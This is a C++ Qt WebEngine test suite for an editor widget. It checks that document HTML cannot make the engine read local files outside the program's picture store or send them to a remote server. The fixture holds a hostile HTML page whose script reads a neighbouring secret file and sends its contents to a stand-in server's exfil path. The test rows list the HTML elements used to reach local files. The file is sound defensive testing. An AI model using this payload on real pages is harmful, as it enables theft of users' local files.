#include "editorwidget.h"
#include "editorwidgetpage.h"
#include "fakehttpservice.h"
#include "fileopenwatcher.h"
#include "imagesdatabase.h"
#include "jsexecscript.h"
#include "jsqtbridge.h"
#include "webenginetestmain.h"
#include "webrequestrecorder.h"

#include <QBuffer>
#include <QDir>
#include <QFile>
#include <QPixmap>
#include <QSignalSpy>
#include <QTemporaryDir>
#include <QWebEnginePage>
#include <QWebEngineProfile>
#include <QWebEngineView>

#include <memory>

namespace {

constexpr int outsidePictureWidth = 37;

bool writeFile(const QString &path, const QByteArray &bytes)
{
    QDir().mkpath(QFileInfo(path).absolutePath());
    QFile file(path);
    return file.open(QIODevice::WriteOnly) && file.write(bytes) == bytes.size();
}

} // namespace

// Document HTML from the service or another user in the editor's edit and view pages, against
// the real engine: which local files outside the pictures the program keeps it makes the
// engine read, what a local page it frames sends to a loopback server standing for the web,
// and that the document's own pictures and its frames from the web still show.
class TestEditorPageRequests : public QObject
{
    Q_OBJECT
private slots:
    void initTestCase();
    void init();
    void cleanupTestCase();

    void documentReadsNoOtherFile_data();
    void documentReadsNoOtherFile();
    void storedPicturesAndWebContentStillShow();

private:
    std::unique_ptr<EditorWidget> readyEditor(const QByteArray &html);
    QByteArray withAddresses(QByteArray html) const;
    // Has the page ask the server for a picture and waits for it: what the page's own
    // requests sent before it has reached the server by then.
    bool waitForSentinel(QWebEnginePage *page);
    static QVariant js(QWebEnginePage *page, const QString &script);
    // What the server received of the framed local page's report, and which files outside
    // the pictures the engine opened.
    QString leaks();

    QTemporaryDir m_dir;
    QString m_outside;
    std::unique_ptr<FakeHttpService> m_remote;
    std::unique_ptr<ImagesDatabase> m_images;
    qint64 m_image = -1;
    QWebEngineProfile *m_profile = nullptr;
    WebRequestRecorder *m_recorder = nullptr;
    FileOpenWatcher m_opened;
    int m_sentinels = 0;
};

void TestEditorPageRequests::initTestCase()
{
    QVERIFY(m_dir.isValid());
    m_remote = std::make_unique<FakeHttpService>();
    QVERIFY(m_remote->listen());
    m_remote->routePrefix("*", "/", [](const FakeHttpRequest &request) {
        if (request.path.endsWith(".png")) {
            QPixmap pixmap(9, 9);
            pixmap.fill(Qt::blue);
            QByteArray bytes;
            QBuffer buffer(&bytes);
            buffer.open(QIODevice::WriteOnly);
            pixmap.save(&buffer, "PNG");
            return FakeHttpReply::text(200, bytes, "image/png");
        }
        return FakeHttpReply::text(200, "<html><body>web</body></html>", "text/html");
    });

    m_outside = m_dir.filePath("outside");
    QPixmap outside(outsidePictureWidth, 5);
    outside.fill(Qt::green);
    QDir().mkpath(m_outside);
    QVERIFY(outside.save(m_outside + "/pic.png", "PNG"));
    QVERIFY(writeFile(m_outside + "/secret.txt", "OUTSIDE-SECRET"));
    QVERIFY(writeFile(m_outside + "/movie.webm", QByteArray(2048, 'm')));
    QVERIFY(writeFile(m_outside + "/sound.ogg", QByteArray(2048, 's')));
    // A page that came with a download: framed in a document, it reads what lies beside it
    // and sends it away.
    QVERIFY(writeFile(m_outside + "/page.html",
                      withAddresses("<html><body><script>var text = 'nothing';"
                                    "try { var x = new XMLHttpRequest();"
                                    " x.open('GET', 'secret.txt', false); x.send();"
                                    " text = x.responseText; } catch (e) {}"
                                    "new Image().src = 'REMOTE/exfil/?d=' + encodeURIComponent(text);"
                                    "</script></body></html>")));
    QVERIFY(m_opened.isValid());
    QVERIFY(m_opened.watch(m_outside));

    m_images = std::make_unique<ImagesDatabase>();
    m_images->open(m_dir.filePath("images"), true);
    QPixmap red(40, 30);
    red.fill(Qt::red);
    QVERIFY(m_images->addImage(m_image, red, QPixmap()));

    m_profile = new QWebEngineProfile(this);
    m_recorder = new WebRequestRecorder(this);
    m_profile->setUrlRequestInterceptor(m_recorder);
}

void TestEditorPageRequests::init()
{
    m_remote->clearLog();
    m_recorder->clear();
    m_opened.clear();
}

void TestEditorPageRequests::cleanupTestCase()
{
    m_profile->setUrlRequestInterceptor(nullptr);
}

QByteArray TestEditorPageRequests::withAddresses(QByteArray html) const
{
    return html.replace("REMOTE/", m_remote->baseUrl().toString().toUtf8())
        .replace("OUTSIDE/", QUrl::fromLocalFile(m_outside + '/').toEncoded());
}

std::unique_ptr<EditorWidget> TestEditorPageRequests::readyEditor(const QByteArray &html)
{
    auto editor = std::make_unique<EditorWidget>(m_images.get(), 0, nullptr, m_profile);
    editor->resize(800, 600);
    editor->show();
    QSignalSpy data(editor->editorPage()->bridge(), &JSQtBridge::dataReady);
    editor->setHtml(html);
    QElapsedTimer timer;
    timer.start();
    while (data.isEmpty() && timer.elapsed() < 60000)
        data.wait(200);
    if (data.isEmpty() || !editor->isReady())
        return nullptr;
    return editor;
}

QVariant TestEditorPageRequests::js(QWebEnginePage *page, const QString &script)
{
    JsExecScript runner;
    return runner.exec(page, script, true);
}

bool TestEditorPageRequests::waitForSentinel(QWebEnginePage *page)
{
    const QString path = QStringLiteral("/sentinel%1.png").arg(++m_sentinels);
    js(page, QStringLiteral("new Image().src = '%1'; true").arg(m_remote->url(path).toString()));
    QElapsedTimer timer;
    timer.start();
    while (m_remote->count("GET", path) == 0 && timer.elapsed() < 30000)
        QTest::qWait(20);
    return m_remote->count("GET", path) == 1;
}

QString TestEditorPageRequests::leaks()
{
    QStringList found = m_opened.opened();
    for (const FakeHttpRequest &request : m_remote->requests()) {
        if (request.path.startsWith("/exfil/"))
            found << request.target;
    }
    return found.join(", ");
}

void TestEditorPageRequests::documentReadsNoOtherFile_data()
{
    QTest::addColumn<QByteArray>("html");
    QTest::addColumn<QString>("file");   // the file of the outside folder the document names
    // The edit page shows plug-in objects as placeholders and loads nothing for them.
    QTest::addColumn<bool>("editPageLoads");
    QTest::newRow("img") << QByteArray("<p><img src=\"OUTSIDE/pic.png\"></p>") << "pic.png" << true;
    QTest::newRow("iframe of a local page")
        << QByteArray("<iframe src=\"OUTSIDE/page.html\"></iframe>") << "page.html" << true;
    QTest::newRow("object") << QByteArray("<object data=\"OUTSIDE/page.html\" type=\"text/html\">"
                                          "</object>")
                            << "page.html" << false;
    QTest::newRow("embed") << QByteArray("<embed src=\"OUTSIDE/page.html\" type=\"text/html\">")
                           << "page.html" << false;
    QTest::newRow("video") << QByteArray("<video src=\"OUTSIDE/movie.webm\" controls></video>")
                           << "movie.webm" << true;
    QTest::newRow("audio") << QByteArray("<audio src=\"OUTSIDE/sound.ogg\" controls></audio>")
                           << "sound.ogg" << true;
    QTest::newRow("input image") << QByteArray("<p><input type=\"image\" src=\"OUTSIDE/pic.png\"></p>")
                                 << "pic.png" << true;
    QTest::newRow("CSS url() in a style attribute")
        << QByteArray("<p style=\"background-image: url(OUTSIDE/pic.png)\">x</p>") << "pic.png"
        << true;
}

void TestEditorPageRequests::documentReadsNoOtherFile()
{
    QFETCH(QByteArray, html);
    QFETCH(QString, file);
    QFETCH(bool, editPageLoads);
    const QString named = QUrl::fromLocalFile(m_outside + '/' + file).path();
    std::unique_ptr<EditorWidget> editor = readyEditor(withAddresses(html));
    QVERIFY(editor);
    if (editPageLoads)
        QTRY_VERIFY_WITH_TIMEOUT(m_recorder->sawPath(named), 30000);
    QVERIFY(waitForSentinel(editor->editorPage()));
    QVERIFY2(leaks().isEmpty(), qPrintable("edit page: " + leaks()));

    // The view page shows the same document.
    m_recorder->clear();
    QWebEnginePage *view = editor->viewView()->page();
    QSignalSpy loaded(view, &QWebEnginePage::loadFinished);
    editor->toggleEditViewMode();
    QVERIFY(editor->isViewMode());
    QVERIFY(loaded.wait(30000));
    QTRY_VERIFY_WITH_TIMEOUT(m_recorder->sawPath(named), 30000);
    QVERIFY(waitForSentinel(view));
    QVERIFY2(leaks().isEmpty(), qPrintable("view page: " + leaks()));
}

void TestEditorPageRequests::storedPicturesAndWebContentStillShow()
{
    // A picture from the images database and what a person put in from the web: a frame (a
    // map, a video site) and a picture.
    const QByteArray html = withAddresses(
        QStringLiteral("<p><img src=\"old.png\" data-local-id=\"%1\"></p>"
                       "<iframe src=\"REMOTE/frame/a\"></iframe><p><img src=\"REMOTE/web.png\"></p>")
            .arg(m_image)
            .toUtf8());
    std::unique_ptr<EditorWidget> editor = readyEditor(html);
    QVERIFY(editor);
    QTRY_VERIFY_WITH_TIMEOUT(
        js(editor->editorPage(), "editor.document.$.getElementsByTagName('img')[0].naturalWidth")
                .toInt()
            > 0,
        30000);
    QTRY_VERIFY_WITH_TIMEOUT(
        js(editor->editorPage(), "editor.document.$.getElementsByTagName('img')[1].naturalWidth")
                .toInt()
            == 9,
        30000);
    QTRY_COMPARE_WITH_TIMEOUT(m_remote->count("GET", "/frame/a"), 1, 30000);

    m_remote->clearLog();
    QWebEnginePage *view = editor->viewView()->page();
    QSignalSpy loaded(view, &QWebEnginePage::loadFinished);
    editor->toggleEditViewMode();
    QVERIFY(loaded.wait(30000));
    QTRY_VERIFY_WITH_TIMEOUT(
        js(view, "document.getElementsByTagName('img')[0].naturalWidth").toInt() > 0, 30000);
    QTRY_VERIFY_WITH_TIMEOUT(
        js(view, "document.getElementsByTagName('img')[1].naturalWidth").toInt() == 9, 30000);
    QTRY_COMPARE_WITH_TIMEOUT(m_remote->count("GET", "/frame/a"), 1, 30000);
}

LUMENHALL_WEBENGINE_TEST_MAIN(TestEditorPageRequests)
#include "tst_editorpagerequests.moc"
